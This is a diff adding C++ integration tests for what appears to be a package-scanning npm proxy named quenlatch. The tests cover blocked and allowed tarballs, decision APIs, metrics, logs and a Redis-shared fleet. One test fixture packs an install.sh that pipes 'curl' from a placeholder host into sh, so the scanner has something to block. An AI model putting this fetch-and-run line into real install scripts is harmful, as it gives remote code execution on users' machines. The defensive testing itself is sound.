@@ -7,10 +7,15 @@
 
 #include <cstdlib>
 #include <filesystem>
+#include <map>
+#include <set>
+#include <thread>
 
 #include "json/value.h"
 #include "support/http_util.h"
+#include "support/redis_server.h"
 #include "support/run.h"
+#include "support/tarball.h"
 #include "support/temp_dir.h"
 
 namespace quenlatch::testing {
@@ -140,6 +145,196 @@ TEST(OperatorView, APITokenGuardsDataNotThePage) {
   }
   c.Signal(SIGINT);
   c.Wait();
+}
+
+// The whole line of the text that holds the needle; "" when none does.
+std::string lineWith(const std::string& text, const std::string& needle) {
+  const size_t at = text.find(needle);
+  if (at == std::string::npos) return "";
+  const size_t start = text.rfind('\n', at);
+  const size_t from = start == std::string::npos ? 0 : start + 1;
+  return text.substr(from, text.find('\n', at) - from);
+}
+
+std::string evilTarball() {
+  return Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
+}
+
+std::string benignTarball() {
+  return Gzip(Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
+}
+
+// A registry of two tarballs, and the processes started against it.
+class ProxyView : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    tarballs_["/evil/-/evil-1.0.0.tgz"] = evilTarball();
+    tarballs_["/benign/-/benign-1.0.0.tgz"] = benignTarball();
+    registry_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) {
+      auto it = tarballs_.find(r.path);
+      if (it == tarballs_.end()) return http::WriteError(w, "not found", 404);
+      w.Header().Set("Content-Type", "application/octet-stream");
+      w.Write(it->second);
+    });
+  }
+
+  int start(std::vector<std::string> args, const std::string& dir) {
+    const int port = FreePort();
+    args.insert(args.end(), {"-port", std::to_string(port)});
+    if (args[0] == "proxy") args.insert(args.end(), {"-upstream", upstream()});
+    RunOptions in;
+    in.cwd = work_.Mkdir(dir);
+    children_.push_back(std::make_unique<Child>(args, in));
+    EXPECT_TRUE(WaitForPort(port));
+    return port;
+  }
+  std::string upstream() const { return "http://127.0.0.1:" + std::to_string(registry_->port()); }
+
+  std::vector<RunResult> stopAll() {
+    std::vector<RunResult> out;
+    for (auto& c : children_) c->Signal(SIGINT);
+    for (auto& c : children_) out.push_back(c->Wait());
+    children_.clear();
+    return out;
+  }
+
+  // The recent decisions a server shows, once it shows want of them
+  // (they are written within a second or so).
+  json::Value decisions(int port, size_t want, const std::string& query = "") {
+    json::Value last;
+    for (int i = 0; i < 100; ++i) {
+      RawResponse r = Get(port, "/ui/api/decisions" + query);
+      if (Result<json::Value> doc = json::Parse(r.body); doc && member(*doc, "decisions")) {
+        last = *member(*doc, "decisions");
+        if (last.elements.size() >= want) break;
+      }
+      std::this_thread::sleep_for(std::chrono::milliseconds(100));
+    }
+    return last;
+  }
+
+  TempDir work_;
+  std::map<std::string, std::string> tarballs_;
+  std::unique_ptr<TestServer> registry_;
+  std::vector<std::unique_ptr<Child>> children_;
+};
+
+std::string field(const json::Value& d, const std::string& key) {
+  const json::Value* v = member(d, key);
+  return v ? v->text : "";
+}
+
+TEST_F(ProxyView, DecisionsReachTheAPIInOrderAndMetricsCount) {
+  const int proxy = start({"proxy", "start", "-ui", "-metrics"}, "w");
+  const int api = start({"api", "start", "-ui"}, "w");
+
+  RawResponse refused = Get(proxy, "/evil/-/evil-1.0.0.tgz");
+  EXPECT_EQ(refused.status, 403);
+  EXPECT_EQ(Get(proxy, "/benign/-/benign-1.0.0.tgz").status, 200);
+  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 403);  // from the cache
+
+  json::Value list = decisions(api, 3);
+  ASSERT_EQ(list.elements.size(), 3u);
+  // Newest first.
+  struct Want {
+    const char* package;
+    const char* verdict;
+    const char* source;
+  } want[] = {{"evil", "BLOCKED", "cache"}, {"benign", "SAFE", "scan"}, {"evil", "BLOCKED", "scan"}};
+  for (size_t i = 0; i < 3; ++i) {
+    const json::Value& d = list.elements[i];
+    EXPECT_EQ(field(d, "package"), want[i].package) << i;
+    EXPECT_EQ(field(d, "version"), "1.0.0") << i;
+    EXPECT_EQ(field(d, "verdict"), want[i].verdict) << i;
+    EXPECT_EQ(field(d, "source"), want[i].source) << i;
+    EXPECT_NE(field(d, "proxy").find(":" + std::to_string(proxy)), std::string::npos) << i;
+  }
+  EXPECT_NE(refused.body.find(field(list.elements[2], "report_id")), std::string::npos) << refused.body;
+  EXPECT_NE(field(list.elements[2], "reason"), "");
+  // Filters: by verdict, and by part of the name.
+  EXPECT_EQ(decisions(api, 2, "?verdict=BLOCKED").elements.size(), 2u);
+  EXPECT_EQ(decisions(api, 1, "?package=nig&limit=5").elements.size(), 1u);
+  // The report with the place its rule fired.
+  RawResponse report = Get(api, "/ui/api/report/" + field(list.elements[2], "report_id"));
+  EXPECT_EQ(report.status, 200);
+  EXPECT_NE(report.body.find("\"file\":\"install.sh\",\"line\":1"), std::string::npos) << report.body;
+  // The proxy shows the same list of itself.
+  EXPECT_EQ(decisions(proxy, 3).elements.size(), 3u);
+
+  RawResponse metrics = Get(proxy, "/metrics");
+  EXPECT_EQ(metrics.status, 200);
+  EXPECT_EQ(promtoolComplaint(metrics.body), "");
+  const std::string& m = metrics.body;
+  EXPECT_EQ(sample(m, "quenlatch_interceptions_total{verdict=\"BLOCKED\",profile=\"standard\",source=\"scan\"}"), 1)
+      << m;
+  EXPECT_EQ(sample(m, "quenlatch_interceptions_total{verdict=\"BLOCKED\",profile=\"standard\",source=\"cache\"}"), 1);
+  EXPECT_EQ(sample(m, "quenlatch_cache_lookups_total{result=\"hit\"}"), 1);
+  EXPECT_EQ(sample(m, "quenlatch_cache_lookups_total{result=\"miss\"}"), 2);
+  EXPECT_EQ(sample(m, "quenlatch_proxy_requests_total{route=\"tarball\",status=\"403\"}"), 2);
+  EXPECT_EQ(sample(m, "quenlatch_tarball_bytes_total"), static_cast<double>(benignTarball().size()));
+  EXPECT_EQ(sample(m, "quenlatch_scan_seconds_count"), 2);
+  EXPECT_EQ(sample(m, "quenlatch_store_up"), 1);
+  EXPECT_EQ(sample(m, "quenlatch_feed_age_seconds"), -1);
+  // Asked of the registry, as npm asks, the names are packages' like any.
+  RawResponse registryAsked = RawExchange(proxy, "GET " + upstream() + "/metrics HTTP/1.1\r\nHost: 127.0.0.1:" +
+                                                     std::to_string(registry_->port()) +
+                                                     "\r\nConnection: close\r\n\r\n");
+  EXPECT_EQ(registryAsked.body, "not found\n");
+  stopAll();
+}
+
+TEST_F(ProxyView, OffByDefaultAndTextLinesUnchanged) {
+  const int proxy = start({"proxy", "start"}, "w");
+  for (const char* path : {"/ui/", "/metrics", "/ui/api/decisions"}) EXPECT_EQ(Get(proxy, path).body, "not found\n");
+  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 403);
+  std::vector<RunResult> out = stopAll();
+  EXPECT_NE(out[0].err.find(" [evil] BLOCKED risk=100 files=2\n"), std::string::npos) << out[0].err;
+  EXPECT_FALSE(std::filesystem::exists(work_ / "w/.quenlatch/decisions.jsonl"));
+}
+
+TEST_F(ProxyView, JSONLogLinesCarryTheInterception) {
+  const int proxy = start({"proxy", "start", "-log-format", "json"}, "w");
+  RawResponse refused = Get(proxy, "/evil/-/evil-1.0.0.tgz");
+  EXPECT_EQ(refused.status, 403);
+  std::vector<RunResult> out = stopAll();
+  const std::string line = lineWith(out[0].err, "\"package\":\"evil\"");
+  Result<json::Value> doc = json::Parse(line);
+  ASSERT_TRUE(doc) << line;
+  EXPECT_EQ(field(*doc, "msg"), "[evil] BLOCKED risk=100 files=2");
+  EXPECT_EQ(field(*doc, "decision"), "BLOCKED");
+  EXPECT_EQ(member(*doc, "risk")->text, "100");
+  EXPECT_EQ(member(*doc, "files")->text, "2");
+  EXPECT_NE(refused.body.find(field(*doc, "report_id")), std::string::npos);
+  EXPECT_FALSE(field(*doc, "report_id").empty());
+  EXPECT_FALSE(field(*doc, "request_id").empty());
+  // A page and metrics beyond loopback need a token.
+  RunResult open = RunQuenlatch({"proxy", "start", "-ui", "-listen", "0.0.0.0", "-port", "0"});
+  EXPECT_EQ(open.status, 1);
+  EXPECT_NE(open.err.find("-token-file"), std::string::npos) << open.err;
+}
+
+TEST_F(ProxyView, AFleetOnRedisSharesOneList) {
+  if (!RedisServer::Available()) GTEST_SKIP() << "redis-server is not installed";
+  RedisServer redis;
+  ASSERT_TRUE(redis.running());
+  const std::string store = redis.url() + "?timeout=2s";
+  const int a = start({"proxy", "start", "-ui", "-store", store}, "a");
+  const int b = start({"proxy", "start", "-ui", "-store", store}, "b");
+  const int api = start({"api", "start", "-ui", "-store", store}, "api");
+  EXPECT_EQ(Get(a, "/evil/-/evil-1.0.0.tgz").status, 403);
+  EXPECT_EQ(Get(b, "/benign/-/benign-1.0.0.tgz").status, 200);
+  json::Value list = decisions(api, 2);
+  ASSERT_EQ(list.elements.size(), 2u);
+  std::set<std::string> proxies;
+  for (const auto& d : list.elements) proxies.insert(field(d, "proxy").substr(field(d, "proxy").rfind(':') + 1));
+  EXPECT_EQ(proxies, (std::set<std::string>{std::to_string(a), std::to_string(b)}));
+  // The report A saved opens from the API.
+  for (const auto& d : list.elements) {
+    if (field(d, "package") == "evil") {
+      EXPECT_EQ(Get(api, "/ui/api/report/" + field(d, "report_id")).status, 200);
+    }
+  }
+  stopAll();
 }
 
 }  // namespace
